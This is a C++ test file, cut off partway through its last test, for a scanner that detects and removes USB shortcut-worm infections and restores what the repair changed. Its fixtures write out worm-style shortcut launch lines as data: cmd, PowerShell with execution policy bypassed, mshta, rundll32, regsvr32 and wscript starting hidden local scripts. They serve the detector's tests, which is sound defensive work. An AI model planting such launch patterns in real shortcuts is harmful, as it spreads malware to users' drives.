/*
 * Tests the shortcut-worm scanner on a FakeSystem. ScanShortcutWorms walks each chosen drive and
 * judges every shortcut with JudgeShortcut and PayloadsOf. It writes one line per finding or act
 * to an EventList. In a repair it deletes worm shortcuts and payloads, moves items out of
 * blank-named folders and clears hidden and system marks. With makeBackup each act is copied or
 * recorded in the backup store first, so the journal read back here lets RestoreFiles undo it. The
 * fake machine's call counts bound the work, and snapshots show what changed.
 */
#include "shortcut/shortcut_scanner.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <functional>
#include <map>
#include <string>
#include <vector>

#include "core/sha256.h"
#include "store/backup.h"
#include "store/journal.h"
#include "store/restore.h"
#include "fake_system.h"
#include "shell_link_builder.h"

namespace rs {
namespace {

using test::BuildShellLink;
using test::FakeSystem;
using test::LinkParts;
using test::Op;

// Collects every event line in order, so a test can compare the whole list.
struct Lines : EventList {
    void Add(const std::string& line) override { lines.push_back(line); }
    std::vector<std::string> lines;
};

// The fake machine's code page (1252) for the shortcut reader.
AnsiToUtf8 Ansi(System& system) {
    // The lambda holds a reference to the machine, so it must not outlive it. Every use below
    // parses within the same test.
    return [&system](std::string_view bytes) { return system.FromAnsi(bytes); };
}

std::vector<JournalEntry> Journal(System& system, const Path& backupRoot) {
    std::string text;
    // Reads the journal kept under the backup root and parses it into entries in the order they
    // were written.
    ReadJournal(system, JournalPath(backupRoot), text);
    return ParseJournal(text);
}

// What a payload's line adds: no antivirus answers here.
std::string Words(const std::string& contents) {
    return "  - Antivirus : No Answer  - SHA-256 : " + Sha256Hex(contents);
}
// The words ending the line of any payload laid down with the contents "payload".
const std::string kWords = Words("payload");

// The lines without a payload's words, for the tests of what is found.
std::vector<std::string> WithoutWords(std::vector<std::string> lines) {
    // Cuts each line at its first antivirus field. A line without one is kept whole, because find
    // gives npos and substr then takes the rest.
    for (std::string& line : lines) line = line.substr(0, line.find("  - Antivirus : "));
    return lines;
}

// Worms set both marks, so the tests mask with this value to check them together.
constexpr std::uint32_t kHiddenSystem = kAttrHidden | kAttrSystem;
const std::string kCmd = "C:\\Windows\\System32\\cmd.exe";
const std::string kBlank = "\xC2\xA0"; // U+00A0: the folder name a worm hides things in

// Removable drive e: as a shortcut worm leaves it: the folder Photos hidden
// in the root, the folder Music and the file notes.txt moved into a hidden
// folder named with a no-break space, a shortcut in place of each, and the
// hidden payload x.vbs that each shortcut starts before it opens the item.
class ShortcutWorm : public ::testing::Test {
protected:
    ShortcutWorm() {
        // The program's path gives the backup root, and the backup tree is made before any scan,
        // so a repair with makeBackup has a place for its copies and journal.
        state.programPath = system.ProgramPath();
        state.backupRoot = BackupRootFor(state.programPath);
        CreateBackupTree(system, state.backupRoot);
        system.AddDrive('e', kDriveRemovable);
        // Contents first: adding a file gives its folder plain attributes.
        system.AddFile("e:\\Photos\\a.jpg", "jpg");
        // The folder is marked after its file is added, because adding the file would reset the
        // folder's marks.
        system.AddFolder("e:\\Photos", kHiddenSystem);
        system.AddFile("e:\\" + kBlank + "\\Music\\song.mp3", "mp3");
        system.AddFile("e:\\" + kBlank + "\\notes.txt", "notes");
        system.AddFolder("e:\\" + kBlank, kHiddenSystem);
        // The payload is read-only as well, and the repair must remove it all the same.
        system.AddFile("e:\\x.vbs", "payload", kHiddenSystem | kAttrReadOnly);
        // Each shortcut starts x.vbs and then opens the item it replaces. That is the root folder
        // Photos, or one of the two items in the blank folder, named by its quoted path.
        Shortcut("e:\\Photos.lnk", "/c start x.vbs&start explorer Photos&exit");
        Shortcut("e:\\Music.lnk", "/c start x.vbs&start explorer \"" + kBlank + "\\Music\"&exit");
        Shortcut("e:\\notes.txt.lnk", "/c start x.vbs&start \"\" \"" + kBlank + "\\notes.txt\"&exit");
    }
    // Every shortcut here is written in UTF-16 and points at cmd.exe unless another target is
    // given.
    void Shortcut(const Path& path, const std::string& arguments, const std::string& target = kCmd) {
        system.AddFile(path, BuildShellLink({.localPath = target, .arguments = arguments, .unicode = true}));
    }
    // Lines from one call add to those of earlier calls, so tests clear events between scans.
    void Scan(const ShortcutScanOptions& options) { ScanShortcutWorms(system, state, options, &events); }

    FakeSystem system;
    ProgramState state;
    Lines events;
};

// The lines a scan writes for this drive, in order. Each shortcut comes with its target and
// arguments, and the shared payload is reported once, after the first shortcut that starts it.
const std::vector<std::string> kFoundLines = {
    "Shortcut Worm Found : e:\\Photos.lnk  - Starts : " + kCmd + " /c start x.vbs&start explorer Photos&exit",
    "Payload Found : e:\\x.vbs" + kWords,
    "Shortcut Worm Found : e:\\Music.lnk  - Starts : " + kCmd + " /c start x.vbs&start explorer \"" + kBlank +
        "\\Music\"&exit",
    "Shortcut Worm Found : e:\\notes.txt.lnk  - Starts : " + kCmd + " /c start x.vbs&start \"\" \"" + kBlank +
        "\\notes.txt\"&exit",
};

TEST_F(ShortcutWorm, OnlySearchReportsEachShortcutAndItsPayloadOnceAndChangesNothing) {
    const auto before = system.Tree("e:\\");
    // Backup and unhiding are asked for too, to show that onlySearch overrides them: the tree, the
    // marks and the journal all stay as they were.
    Scan({.onlySearch = true, .makeBackup = true, .unhideItems = true});
    EXPECT_EQ(events.lines, kFoundLines);
    EXPECT_EQ(system.Tree("e:\\"), before);
    EXPECT_EQ(system.AttributesOf("e:\\Photos") & kHiddenSystem, kHiddenSystem);
    EXPECT_FALSE(system.Exists(state.backupRoot + "\\journal.tsv"));
}

TEST_F(ShortcutWorm, TheRepairTakesOutShortcutsAndPayloadThroughTheStoreAndShowsTheItems) {
    Scan({.onlySearch = false, .makeBackup = true, .unhideItems = true});
    std::vector<std::string> expected = {
        kFoundLines[0], kFoundLines[1], "Shortcut Deleted : e:\\Photos.lnk", "Payload Deleted : e:\\x.vbs",
        kFoundLines[2], "Shortcut Deleted : e:\\Music.lnk",
        kFoundLines[3], "Shortcut Deleted : e:\\notes.txt.lnk",
    };
    // The first eight lines are the finds and deletions, and the unhiding lines follow. The min
    // keeps both slices in range if the scan wrote fewer lines.
    const std::vector<std::string> unhidden(events.lines.begin() + std::min<std::size_t>(8, events.lines.size()),
                                            events.lines.end());
    events.lines.resize(std::min<std::size_t>(8, events.lines.size()));
    EXPECT_EQ(events.lines, expected);
    EXPECT_EQ(unhidden, (std::vector<std::string>{"Item Unhidden : e:\\Photos", "Item Unhidden : e:\\Music",
                                                  "Item Unhidden : e:\\notes.txt"}));

    // After the repair only the user's items remain. The shortcuts and payload are gone, Music and
    // notes.txt have moved to the root, and the emptied blank folder is removed.
    EXPECT_EQ(system.Tree("e:\\"), (std::vector<std::string>{
                                       "e:\\Music", "e:\\Music\\song.mp3", "e:\\Photos", "e:\\Photos\\a.jpg",
                                       "e:\\notes.txt"}));
    EXPECT_EQ(system.AttributesOf("e:\\Photos") & kHiddenSystem, 0u);

    // Every entry names the scanner as its operation. Copies are the deleted files, and the other
    // entries are the unhiding's moves and attribute changes.
    const auto journal = Journal(system, state.backupRoot);
    std::vector<JournalEntry> copies, changes;
    for (const JournalEntry& entry : journal) {
        EXPECT_EQ(entry.operation, "shortcut scanner");
        (KindOf(entry) == JournalKind::Copy ? copies : changes).push_back(entry);
    }
    // Four copies, in the order of deletion: Photos.lnk, the payload, Music.lnk and notes.txt.lnk.
    // That is why the payload is second.
    ASSERT_EQ(copies.size(), 4u);
    for (const JournalEntry& entry : copies) {
        EXPECT_EQ(entry.fate, "deleted");
        EXPECT_TRUE(system.FileExists(entry.copy)) << entry.copy;
    }
    EXPECT_EQ(copies[1].original, "e:\\x.vbs");
    EXPECT_EQ(system.Contents(copies[1].copy), "payload");
    // What the unhiding did, each with what it was and what it became.
    ASSERT_EQ(changes.size(), 3u);
    EXPECT_EQ(changes[0].original, "e:\\Photos");
    EXPECT_EQ(changes[0].fate, AttributesFate(kHiddenSystem, kAttrNormal));
    // A move is journaled with the old path as original and the new path in the copy field.
    EXPECT_EQ(std::make_pair(changes[1].original, changes[1].copy),
              std::make_pair("e:\\" + kBlank + "\\Music", std::string("e:\\Music")));
    EXPECT_EQ(changes[1].fate, "moved");
    EXPECT_EQ(std::make_pair(changes[2].original, changes[2].copy),
              std::make_pair("e:\\" + kBlank + "\\notes.txt", std::string("e:\\notes.txt")));
}

TEST_F(ShortcutWorm, TheRestorePageUndoesTheUnhidingLineByLine) {
    const auto tree = system.Tree("e:\\");
    Scan({.onlySearch = false, .makeBackup = true, .unhideItems = true});
    std::vector<JournalEntry> changes;
    for (const JournalEntry& entry : Journal(system, state.backupRoot))
        if (KindOf(entry) != JournalKind::Copy) changes.insert(changes.begin(), entry); // newest first
    // Only the unhiding is undone here. The copies of the deleted files are left out.
    ASSERT_EQ(changes.size(), 3u);
    // Queues a yes as the fake machine's answer, for the restore to go ahead.
    system.answers.push_back(true);
    Lines restored;
    RestoreFiles(system, state, changes, &restored);
    // The entries are undone in the order given: the two moves back into the blank folder, then
    // Photos' attributes.
    EXPECT_EQ(restored.lines, (std::vector<std::string>{"Item Moved Back : e:\\" + kBlank + "\\notes.txt",
                                                        "Item Moved Back : e:\\" + kBlank + "\\Music",
                                                        "Attributes Restored : e:\\Photos"}));
    // As the worm left it, but for the shortcuts and the payload taken out.
    std::vector<std::string> expected;
    // The expected tree is the tree from before the scan without the .lnk files and the payload,
    // which this restore does not bring back.
    for (const std::string& path : tree)
        if (!path.ends_with(".lnk") && path != "e:\\x.vbs") expected.push_back(path);
    EXPECT_EQ(system.Tree("e:\\"), expected);
    EXPECT_EQ(system.AttributesOf("e:\\Photos") & kHiddenSystem, kHiddenSystem);
}

TEST_F(ShortcutWorm, ARestoreBringsARemovedShortcutBack) {
    Scan({.onlySearch = false, .makeBackup = true, .unhideItems = true});
    const auto journal = Journal(system, state.backupRoot);
    ASSERT_FALSE(journal.empty());
    // BuildShellLink gives the same bytes for the same parts, so this rebuild equals what the
    // fixture wrote to e:\Photos.lnk.
    const std::string shortcut = BuildShellLink({.localPath = kCmd, .arguments = "/c start x.vbs&start explorer Photos&exit", .unicode = true});
    system.answers.push_back(true);
    // journal[0] is the first entry written, the copy of the first shortcut deleted. No event list
    // is passed, so the restore writes no lines.
    RestoreFiles(system, state, {journal[0]}, nullptr);
    EXPECT_EQ(system.Contents("e:\\Photos.lnk"), shortcut);
}

TEST_F(ShortcutWorm, ACopyThatFailsKeepsTheFileAndSaysSo) {
    // Every copy into the store in this scan fails, as the lines below show.
    system.Fail(Op::CopyFileNew);
    Scan({.onlySearch = false, .makeBackup = true, .unhideItems = false});
    // Each file whose copy failed is kept and reported, rather than deleted without a backup.
    EXPECT_EQ(events.lines, (std::vector<std::string>{
                                kFoundLines[0], kFoundLines[1], "BackUp Failed, File Kept : e:\\Photos.lnk",
                                "BackUp Failed, File Kept : e:\\x.vbs", kFoundLines[2],
                                "BackUp Failed, File Kept : e:\\Music.lnk", kFoundLines[3],
                                "BackUp Failed, File Kept : e:\\notes.txt.lnk"}));
    EXPECT_TRUE(system.Exists("e:\\Photos.lnk"));
    EXPECT_TRUE(system.Exists("e:\\x.vbs"));
    const auto journal = Journal(system, state.backupRoot);
    // The journal still records all four files acted on, each with a fate saying it stayed.
    ASSERT_EQ(journal.size(), 4u);
    EXPECT_EQ(journal[0].fate, "kept, copy failed");
}

TEST_F(ShortcutWorm, UnhidingLeavesAnItemInTheHiddenFolderWhoseNameStandsInTheRoot) {
    // A newer notes.txt in the root already holds the name the hidden one would move to.
    system.AddFile("e:\\notes.txt", "the user's newer notes");
    Scan({.onlySearch = false, .makeBackup = true, .unhideItems = true});
    EXPECT_EQ(system.Contents("e:\\notes.txt"), "the user's newer notes");
    // The hidden notes.txt stays in the blank folder, neither moved nor merged, while Music has no
    // clash and moves.
    EXPECT_EQ(system.Contents("e:\\" + kBlank + "\\notes.txt"), "notes");
    EXPECT_TRUE(system.IsFolder("e:\\Music"));
    // What is left of the hidden folder is shown, so the user finds it.
    EXPECT_EQ(system.AttributesOf("e:\\" + kBlank) & kHiddenSystem, 0u);
}

TEST_F(ShortcutWorm, UnhidingNeverTouchesTheProtectionFolderNorTheSystemsFolders) {
    const char* kept[] = {"e:\\Autorun.inf", "e:\\System Volume Information", "e:\\$RECYCLE.BIN",
                          "e:\\RECYCLER"};
    // Folders of these names in the root must keep their marks through the unhiding.
    for (const char* folder : kept) system.AddFolder(folder, kHiddenSystem);
    // A RECYCLER inside the blank folder must not be moved out to the root either.
    system.AddFolder("e:\\" + kBlank + "\\RECYCLER");
    Scan({.onlySearch = false, .makeBackup = true, .unhideItems = true});
    for (const char* folder : kept) EXPECT_EQ(system.AttributesOf(folder) & kHiddenSystem, kHiddenSystem) << folder;
    EXPECT_TRUE(system.IsFolder("e:\\" + kBlank + "\\RECYCLER"));
}

TEST_F(ShortcutWorm, WithoutMakeBackupTheFilesGoWithNoCopyAndNoJournal) {
    Scan({.onlySearch = false, .makeBackup = false, .unhideItems = false});
    EXPECT_FALSE(system.Exists("e:\\Photos.lnk"));
    EXPECT_FALSE(system.Exists("e:\\x.vbs")) << "read-only, hidden and system, still deleted";
    // Without makeBackup nothing is written to the journal.
    EXPECT_TRUE(Journal(system, state.backupRoot).empty());
    EXPECT_EQ(system.AttributesOf("e:\\Photos") & kHiddenSystem, kHiddenSystem) << "no unhiding asked";
}

TEST_F(ShortcutWorm, AllRemovableDrivesIsTheDefaultAndAChosenDriveIsScannedAlone) {
    // A fixed drive g: holds its own worm, which the default scan must not reach.
    system.AddDrive('g', kDriveFixed);
    system.AddFile("g:\\y.vbs", "payload", kHiddenSystem);
    Shortcut("g:\\Docs.lnk", "/c start y.vbs");
    Scan({});
    EXPECT_EQ(events.lines, kFoundLines);
    events.lines.clear();
    // The letter is given in upper case and still picks g:, fixed as it is, and only g: is
    // scanned.
    Scan({.drive = 'G'});
    EXPECT_EQ(events.lines, (std::vector<std::string>{
                                "Shortcut Worm Found : g:\\Docs.lnk  - Starts : " + kCmd + " /c start y.vbs",
                                "Payload Found : g:\\y.vbs" + kWords}));
    // The fake machine has c: from the start. The list is in letter order and in lower case.
    EXPECT_EQ(PresentDrives(system), (std::vector<char>{'c', 'e', 'g'}));
}

TEST_F(ShortcutWorm, OneListingOfEachFolderAndOneReadOfEachShortcut) {
    system.ResetCalls();
    Scan({.onlySearch = true});
    // The root, the blank folder, Photos and the blank folder's Music;
    // the three shortcuts and their one payload, hashed and shown to the
    // antivirus from one read.
    EXPECT_EQ(system.Calls(Op::ListEverything), 4);
    EXPECT_EQ(system.Calls(Op::OpenForRead), 4);
    // No separate attribute or existence query is made: the listing's entries answer them.
    EXPECT_EQ(system.Calls(Op::GetAttributes) + system.Calls(Op::FileExists), 0);
}

// Each worm's way of starting its payload, on a fresh drive h: with the
// hidden folder Docs and the shortcut Docs.lnk.
TEST(ShortcutWormRule, EveryStarterAndAProgramOfTheDriveItselfIsAWorm) {
    struct Case {
        const char* what;
        LinkParts parts;
        std::vector<std::string> payloads;
    };
    // Each starter names its payload in its own way: by an absolute path, a quoted one, a bare
    // name beside the shortcut, %cd%, %~dp0, or the ID list.
    const Case cases[] = {
        {"cmd", {.localPath = "C:\\WINDOWS\\system32\\CMD.EXE", .arguments = "/c \"h:\\run.bat\""}, {"h:\\run.bat"}},
        {"wscript, by its environment path",
         {.expandable = "%windir%\\System32\\wscript.exe", .arguments = "//B //E:VBScript.Encode %cd%\\a.vbe"},
         {"h:\\a.vbe"}},
        {"cscript", {.localPath = "c:\\windows\\system32\\cscript", .arguments = "x.js"}, {"h:\\x.js"}},
        {"mshta", {.localPath = "C:\\Windows\\System32\\mshta.exe", .arguments = "\"h:\\x.hta\""}, {"h:\\x.hta"}},
        {"rundll32", {.localPath = "C:\\Windows\\System32\\rundll32.exe", .arguments = "x.dll,Start"},
         {"h:\\x.dll"}},
        {"powershell",
         {.localPath = "C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe",
          .arguments = "-ExecutionPolicy Bypass -File .\\x.ps1"},
         {"h:\\x.ps1"}},
        {"a hidden program on the drive, by its relative path, with the library beside it",
         {.relativePath = ".\\x.exe"}, {"h:\\x.exe", "h:\\x.dll"}},
        {"a program in the blank folder, by the ID list",
         {.idListPath = "H:\\\xA0\\X.EXE", .arguments = "Docs"}, {"h:\\\xC2\xA0\\x.exe"}},
        {"cmd with the whole command quoted",
         {.localPath = "C:\\Windows\\System32\\cmd.exe", .arguments = "/c \"start x.js&start explorer Docs\""},
         {"h:\\x.js"}},
        {"a chain through a second shortcut",
         {.localPath = "C:\\Windows\\System32\\cmd.exe", .arguments = "/c start %~dp0next.lnk"},
         {"h:\\next.lnk"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        FakeSystem system;
        ProgramState state;
        system.AddDrive('h', kDriveRemovable);
        system.AddFolder("h:\\Docs", kHiddenSystem);
        // The same hidden and system files are on every case's drive, so each case must pick out
        // only the ones its shortcut names.
        for (const char* payload : {"h:\\run.bat", "h:\\a.vbe", "h:\\x.js", "h:\\x.hta", "h:\\x.dll", "h:\\x.ps1",
                                    "h:\\x.exe", "h:\\next.lnk"})
            system.AddFile(payload, "payload", kHiddenSystem);
        // This x.exe is in plain view in the blank folder. The ID-list path's ANSI byte 0xA0
        // converts through code page 1252 to the no-break space of the folder's name, and "X.EXE"
        // matches although the case differs.
        system.AddFile("h:\\\xC2\xA0\\x.exe", "payload");
        system.AddFile("h:\\Docs.lnk", BuildShellLink(c.parts));
        // ViewRoot takes the root listing that JudgeShortcut decides from.
        const RootView view = ViewRoot(system, "h:\\");
        const auto link = ParseShellLink(system.Contents("h:\\Docs.lnk"), Ansi(system));
        ASSERT_TRUE(link.has_value());
        // The shortcut is judged by its name Docs.lnk, so the item it stands for is the hidden
        // folder Docs.
        const auto worm = JudgeShortcut(system, view, "Docs.lnk", *link);
        ASSERT_TRUE(worm.has_value());
        // The payloads are compared as vectors, so they must come in the expected order and with
        // no extras.
        EXPECT_EQ(worm->payloads, c.payloads);
        EXPECT_EQ(worm->standsFor, "h:\\Docs");
    }
}

TEST(ShortcutWormRule, ALegitimateShortcutIsNeverAWorm) {
    struct Case {
        const char* what;
        LinkParts parts;
    };
    // On this drive, Photos, report.docx and tool.exe are all in plain view, so no shortcut has a
    // hidden item to stand for.
    const Case cases[] = {
        {"a program on C:", {.localPath = "C:\\Program Files\\Editor\\editor.exe", .arguments = "Docs\\a.txt"}},
        {"a document on the stick", {.localPath = "h:\\report.docx"}},
        {"a document on the stick by a relative path", {.relativePath = ".\\report.docx"}},
        {"a visible program on the stick standing for nothing", {.localPath = "h:\\tool.exe"}},
        {"the interpreter naming no file of the drive", {.localPath = "C:\\Windows\\System32\\cmd.exe",
                                                         .arguments = "/k dir c:\\ & echo report.docx.bak"}},
        {"the interpreter naming a folder of the drive", {.localPath = "C:\\Windows\\System32\\cmd.exe",
                                                          .arguments = "/c start explorer Photos"}},
        {"a file of another drive", {.localPath = "C:\\Windows\\System32\\wscript.exe",
                                     .arguments = "c:\\scripts\\backup.vbs"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        FakeSystem system;
        ProgramState state;
        system.AddDrive('h', kDriveRemovable);
        system.AddFolder("h:\\Photos");
        system.AddFile("h:\\report.docx", "doc");
        system.AddFile("h:\\tool.exe", "program");
        system.AddFile("h:\\Link.lnk", BuildShellLink(c.parts));
        Lines events;
        // A full repair with unhiding, so any wrong judgement would delete or change something.
        ScanShortcutWorms(system, state, {.onlySearch = false, .makeBackup = false, .unhideItems = true},
                          &events);
        // gtest builds the message only when the check fails, so front() is reached only when
        // there are lines.
        EXPECT_TRUE(events.lines.empty()) << events.lines.front();
        EXPECT_TRUE(system.Exists("h:\\Link.lnk"));
    }
}

TEST(ShortcutWormRule, TheItemAShortcutStandsForIsNeverItsPayload) {
    FakeSystem system;
    ProgramState state;
    state.programPath = system.ProgramPath();
    state.backupRoot = BackupRootFor(state.programPath);
    CreateBackupTree(system, state.backupRoot);
    system.AddDrive('h', kDriveRemovable);
    // Report.docx is both hidden and the item the shortcut opens, while x.vbs is what the shortcut
    // starts.
    system.AddFile("h:\\Report.docx", "the user's report", kHiddenSystem);
    system.AddFile("h:\\x.vbs", "payload", kHiddenSystem);
    system.AddFile("h:\\Report.docx.lnk",
                   BuildShellLink({.localPath = kCmd, .arguments = "/c start x.vbs&start Report.docx"}));
    Lines events;
    ScanShortcutWorms(system, state, {.onlySearch = false, .makeBackup = true, .unhideItems = true}, &events);
    EXPECT_EQ(system.Contents("h:\\Report.docx"), "the user's report");
    // The report is shown again with its marks cleared and its contents untouched, while the
    // payload and the shortcut are gone.
    EXPECT_EQ(system.AttributesOf("h:\\Report.docx") & kHiddenSystem, 0u);
    EXPECT_FALSE(system.Exists("h:\\x.vbs"));
    EXPECT_FALSE(system.Exists("h:\\Report.docx.lnk"));
}

TEST(ShortcutWormRule, MalformedShortcutsFoldersAndHeldFilesArePassedOver) {
    FakeSystem system;
    ProgramState state;
    system.AddDrive('h', kDriveRemovable);
    system.AddFile("h:\\x.vbs", "payload", kHiddenSystem);
    const std::string worm = BuildShellLink({.localPath = kCmd, .arguments = "/c start x.vbs"});
    // 80 bytes: the 76-byte header and four bytes past it.
    system.AddFile("h:\\Cut.lnk", worm.substr(0, 80));
    system.AddFolder("h:\\Folder.lnk");
    system.AddFile("h:\\Held.lnk", worm);
    // 3 MiB of 'x', with no shortcut header at all.
    system.AddFile("h:\\Big.lnk", std::string(3u << 20, 'x'));
    const Handle held = system.OpenExclusive("h:\\Held.lnk");
    Lines events;
    ScanShortcutWorms(system, state, {.onlySearch = false, .makeBackup = false}, &events);
    EXPECT_TRUE(events.lines.empty());
    // The one open handle is the test's own, so the scan left none of its own open.
    EXPECT_EQ(system.OpenHandleCount(), 1);
    system.CloseFile(held);
}

// The characters worms name their folders with today, each alone, in a
// run and between spaces, and the names that only look close to blank.
TEST(BlankName, OnlyCharactersThatShowAsBlankSpaceOrNothing) {
    const char* const blanks[] = {
        " ",            "\x01",         "\x7F",         "\xC2\xA0",     "\xC2\xAD",
        "\xE2\x80\x80", "\xE2\x80\x8B", "\xE2\x80\x8F", "\xE2\x80\xA8", "\xE2\x80\xA9",
        "\xE2\x80\xAF", "\xE2\x81\x9F", "\xE2\x81\xA0", "\xE2\xA0\x80", "\xE3\x80\x80",
        "\xE3\x85\xA4", "\xEF\xBB\xBF",
    };
    for (const char* blank : blanks) {
        SCOPED_TRACE(testing::PrintToString(std::string(blank)));
        EXPECT_TRUE(IsBlankName(blank));
        // Doubled and between spaces the name is still blank, as long as every character in it is
        // blank.
        EXPECT_TRUE(IsBlankName(std::string(" ") + blank + blank + " "));
        // One visible letter makes the name not blank.
        EXPECT_FALSE(IsBlankName(std::string(blank) + "a"));
    }
    // Names that are empty, carry a visible character, are not valid UTF-8, or are characters near
    // the blank ones.
    const char* const names[] = {
        "",
        " a",
        "_",
        "\xA0",             // the ANSI byte of U+00A0 is no UTF-8
        "\xC2",             // cut short
        "\xE2\x80",         // cut short
        "\xE2\x80\x90",     // U+2010, a hyphen
        "\xE2\x80\xA7",     // U+2027, a dot
        "\xE2\x80\xB0",     // U+2030
        "\xE2\xA0\x81",     // U+2801, a Braille dot
        "\xE3\x80\x81",     // U+3001, an ideographic comma
        "\xEF\xBB\xBE",     // U+FEFE
        "\xF0\x9F\x98\x80", // U+1F600
    };
    for (const char* name : names) EXPECT_FALSE(IsBlankName(name)) << testing::PrintToString(std::string(name));
}

// What a shortcut runs, on drive h: holding a file of each kind, all in
// plain view (the marks are another rule's business).
TEST(PayloadRule, OnlyWhatAStarterIsToldToRunIsAPayload) {
    const std::string wscript = "C:\\Windows\\System32\\wscript.exe";
    struct Case {
        const char* what;
        LinkParts parts;
        std::vector<std::string> payloads;
    };
    // Builds a link to cmd.exe with the given arguments.
    const auto cmd = [&](const char* arguments) { return LinkParts{.localPath = kCmd, .arguments = arguments}; };
    // Each case lists the payloads in the order the arguments name them. An empty list means that
    // nothing the line names is run from h:.
    const Case cases[] = {
        {"every command after & && || and |", cmd("/c x.vbs && y.bat || z.exe | s.ps1 & w.js"),
         {"h:\\x.vbs", "h:\\y.bat", "h:\\z.exe", "h:\\s.ps1", "h:\\w.js"}},
        {"rem takes the rest of the line", cmd("/c start x.vbs & rem y.bat & z.exe"), {"h:\\x.vbs"}},
        {"echo's words and a redirection's file",
         cmd("/c echo y.bat z.exe > out.bat & type thesis.docx 2>&1 >>log.cmd & start x.vbs"), {"h:\\x.vbs"}},
        {"a redirection before the program", cmd("/c <notes.txt y.bat"), {"h:\\y.bat"}},
        {"start with a title and switches, and call",
         cmd("/c start \"\" /min y.bat thesis.docx & start /d h:\\ \"t\" z.exe & call x.vbs notes.txt"),
         {"h:\\y.bat", "h:\\z.exe", "h:\\x.vbs"}},
        {"start's only quoted word is its title", cmd("/c start \"y.bat\""), {}},
        {"the whole command quoted", cmd("/c \"start x.vbs&y.bat\""), {"h:\\x.vbs", "h:\\y.bat"}},
        {"a quoted program path", cmd("/k \"h:\\sub\\w.js\""), {"h:\\sub\\w.js"}},
        {"a block", cmd("/c (start x.vbs) & echo done"), {"h:\\x.vbs"}},
        {"documents are opened, not run", cmd("/c notes.txt & start thesis.docx & start explorer thesis.docx"), {}},
        {"explorer runs a program or script it is given", cmd("/c start explorer x.vbs"), {"h:\\x.vbs"}},
        {"a starter inside the interpreter",
         cmd("/c start wscript //B x.vbs thesis.docx & start cmd /c \"z.exe & notes.txt\""),
         {"h:\\x.vbs", "h:\\z.exe"}},
        {"files off the drive", cmd("/c start c:\\tools\\x.vbs & %windir%\\y.bat & \\\\srv\\z.exe & g:\\w.js"), {}},
        {"the shortcut's own folder", cmd("/c start %cd%\\x.vbs & %~dp0y.bat"), {"h:\\x.vbs", "h:\\y.bat"}},
        {"switches before /c, no command without one", cmd("/q /d /e:on /v:off x.vbs"), {}},
        {"a script host runs only its script",
         {.localPath = wscript, .arguments = "//E:VBScript //B x.vbs thesis.docx notes.txt"}, {"h:\\x.vbs"}},
        {"a script host runs what it is given, whatever its ending",
         {.localPath = wscript, .arguments = "//E:JScript notes.txt"}, {"h:\\notes.txt"}},
        {"mshta", {.localPath = "C:\\Windows\\System32\\mshta.exe", .arguments = "app.hta thesis.docx"},
         {"h:\\app.hta"}},
        {"mshta with inline script", {.localPath = "C:\\Windows\\System32\\mshta.exe",
                                      .arguments = "vbscript:Execute(\"CreateObject(\"\"WScript.Shell\"\")\")"},
         {}},
        {"rundll32's library", {.localPath = "C:\\Windows\\System32\\rundll32.exe", .arguments = "lib.dll,Run thesis.docx"},
         {"h:\\lib.dll"}},
        {"rundll32 told to open a program",
         {.localPath = "C:\\Windows\\System32\\rundll32.exe", .arguments = "url.dll,FileProtocolHandler z.exe"},
         {"h:\\z.exe"}},
        {"rundll32 told to open a document",
         {.localPath = "C:\\Windows\\System32\\rundll32.exe", .arguments = "shell32.dll,ShellExec_RunDLL thesis.docx"},
         {}},
        {"regsvr32", {.localPath = "C:\\Windows\\System32\\regsvr32.exe", .arguments = "/s /i:x lib.dll"},
         {"h:\\lib.dll"}},
        {"powershell -File", {.localPath = "C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe",
                              .arguments = "-ep Bypass -w Hidden -File s.ps1 thesis.docx"},
         {"h:\\s.ps1"}},
        {"powershell -Command", {.localPath = "C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe",
                                 .arguments = "-NoProfile -Command \"& '.\\s.ps1' thesis.docx\""},
         {"h:\\s.ps1"}},
        {"a program of the drive, not its arguments", {.localPath = "h:\\z.exe", .arguments = "y.bat thesis.docx"},
         {"h:\\z.exe"}},
        {"a document of the drive", {.localPath = "h:\\thesis.docx"}, {}},
        {"a stick's own interpreter", {.localPath = "h:\\cmd.exe", .arguments = "/c y.bat"},
         {"h:\\cmd.exe", "h:\\y.bat"}},
    };
    // The files carry no marks, so only the arguments decide what is a payload.
    FakeSystem system;
    system.AddDrive('h', kDriveRemovable);
    system.AddDrive('g', kDriveRemovable);
    // h:\tools\x.vbs and h:\Windows\y.bat would be found if a path meant for c: or %windir% were
    // read as a path of h:. g:\w.js and c:\tools\x.vbs are the same kind of file off the drive.
    for (const char* file : {"h:\\x.vbs", "h:\\y.bat", "h:\\z.exe", "h:\\s.ps1", "h:\\w.js", "h:\\thesis.docx",
                             "h:\\notes.txt", "h:\\out.bat", "h:\\log.cmd", "h:\\app.hta", "h:\\lib.dll",
                             "h:\\sub\\w.js", "h:\\cmd.exe", "h:\\tools\\x.vbs", "h:\\Windows\\y.bat", "g:\\w.js",
                             "c:\\tools\\x.vbs"})
        system.AddFile(file, "content");
    // One view of h:'s root serves every case, since no case changes the drive.
    const RootView view = ViewRoot(system, "h:\\");
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        const auto link = ParseShellLink(BuildShellLink(c.parts), Ansi(system));
        ASSERT_TRUE(link.has_value());
        EXPECT_EQ(PayloadsOf(system, view, *link), c.payloads);
    }
}

// A whole drive e: and its state as one list: every path with its
// attributes and contents, for "nothing changed".
std::vector<std::string> Snapshot(const FakeSystem& system, const Path& folder) {
    // Each line holds a path, its attribute bits as a number and its contents, so a change to any
    // of them changes the list.
    std::vector<std::string> lines;
    for (const std::string& path : system.Tree(folder))
        lines.push_back(path + " " + std::to_string(system.AttributesOf(path)) + " " + system.Contents(path));
    return lines;
}

// Layouts people make on purpose, which the repair must leave exactly as
// they are, and worms' layouts, which it must undo; each run with the
// repair, a backup and the unhiding on.
TEST(ShortcutLayouts, PeoplesOwnLayoutsStayAndWormsAreUndone) {
    const std::string wscript = "C:\\Windows\\System32\\wscript.exe";
    // Every link in this test is written in UTF-16.
    const auto lnk = [](LinkParts parts) {
        parts.unicode = true; // as the shell writes them
        return BuildShellLink(parts);
    };
    // lay puts the case's files on e:, and worm says whether the scan must find one. The three
